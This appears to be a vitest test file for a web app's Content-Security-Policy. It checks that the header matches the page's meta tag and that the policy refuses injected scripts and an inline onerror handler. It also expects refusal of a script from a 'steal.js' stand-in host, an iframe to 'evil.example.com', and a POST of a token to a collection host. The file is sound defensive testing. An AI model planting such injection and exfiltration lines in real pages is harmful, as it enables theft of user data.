// The production build's Content-Security-Policy, as `npm start` serves it: sent as a header equal
// to the page's own, it lets the app's own code run (WebAssembly included) and keeps an injected
// script from running, from loading code or frames from elsewhere and from sending anything away.
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { startHarness, type Harness } from './harness';
import { onboardingDone } from './root-pages';

/**
 * Assigned in beforeAll before either test runs, and shared by both of them.
 */
let h: Harness;

beforeAll(async () => {
  h = await startHarness({ build: 'production' });
});
afterAll(async () => {
  await h?.close();
});

/**
 * Reads the policy out of the raw HTML, so it depends on content following http-equiv directly and
 * on double quotes. It gives null when the tag is absent; the toContain checks then fail, which
 * keeps a page with neither tag nor header from passing as null equal to null.
 */
const metaPolicy = (html: string) => /http-equiv="Content-Security-Policy" content="([^"]*)"/.exec(html)?.[1] ?? null;

describe('the page’s Content-Security-Policy', () => {
  it('comes as a header equal to the page’s own, at every address of the app and only there', async () => {
    const page = await fetch(h.url);
    const policy = metaPolicy(await page.text());
    expect(policy).toContain("script-src 'self' 'wasm-unsafe-eval'");
    expect(policy).toContain("object-src 'none'; base-uri 'none'");
    expect(page.headers.get('content-security-policy')).toBe(policy);
    // An address inside the app, which must carry the same policy when it is opened directly.
    const screen = await fetch(`${h.url}compte/documents`);
    expect(screen.headers.get('content-security-policy')).toBe(policy);
    // A static file is the counter-example: headers.get gives null when the header is absent.
    const icon = await fetch(`${h.url}favicon.svg`);
    expect(icon.headers.get('content-security-policy')).toBeNull();
  });

  it('runs the app and its WebAssembly, and refuses an injected script, foreign code, frames and connections', async () => {
    const page = await h.newPage();
    await onboardingDone(page);
    await page.goto(h.url);
    await page.getByRole('heading', { name: 'Connexion' }).waitFor();
    // An empty list here shows that the app's own start breaks no rule, before the injections
    // below add violations on purpose.
    expect(await h.takePolicyViolations()).toEqual([]);

    const outcome = await page.evaluate(async () => {
      const w = window as unknown as Record<string, unknown>;
      const script = document.createElement('script');
      // Had this inline script run, the value would be a number, even 0 for an empty store, and so
      // never undefined.
      script.textContent = 'window.__injected = localStorage.length';
      document.body.append(script);
      // Script tags inserted as HTML do not execute, so the inline path is tried through an error
      // handler on an image that fails to load.
      document.body.insertAdjacentHTML('beforeend', '<img src="/nowhere.png" onerror="window.__handler = true">');
      const foreign = document.createElement('script');
      foreign.src = 'https://cdn.example.com/steal.js';
      document.body.append(foreign);
      const frame = document.createElement('iframe');
      frame.src = 'https://evil.example.com/';
      document.body.append(frame);
      // A fetch can also fail because the host is unreachable, so "refused" alone proves little;
      // the connect-src entry expected below ties it to the policy.
      const sent = await fetch('https://collect.example.com/', { method: 'POST', body: 'token' }).then(
        () => 'sent',
        () => 'refused',
      );
      const wasm = await WebAssembly.compile(new Uint8Array([0, 97, 115, 109, 1, 0, 0, 0])).then(
        () => 'compiled',
        () => 'refused',
      );
      // Leaves time for the image to fail and its handler to run; read at once, an undefined
      // handler would prove nothing.
      await new Promise((r) => setTimeout(r, 50));
      return { injected: w.__injected, handler: w.__handler, sent, wasm };
    });
    expect(outcome).toEqual({ injected: undefined, handler: undefined, sent: 'refused', wasm: 'compiled' });
    const refused: string[] = [];
    await expect
      .poll(async () => {
        // Results are gathered over the polls, so a violation returned by one call still counts if
        // the next does not repeat it.
        refused.push(...(await h.takePolicyViolations()).map((v) => v.directive));
        return refused;
      })
      .toEqual(expect.arrayContaining(['script-src-elem', 'script-src-attr', 'frame-src', 'connect-src']));
  });
});
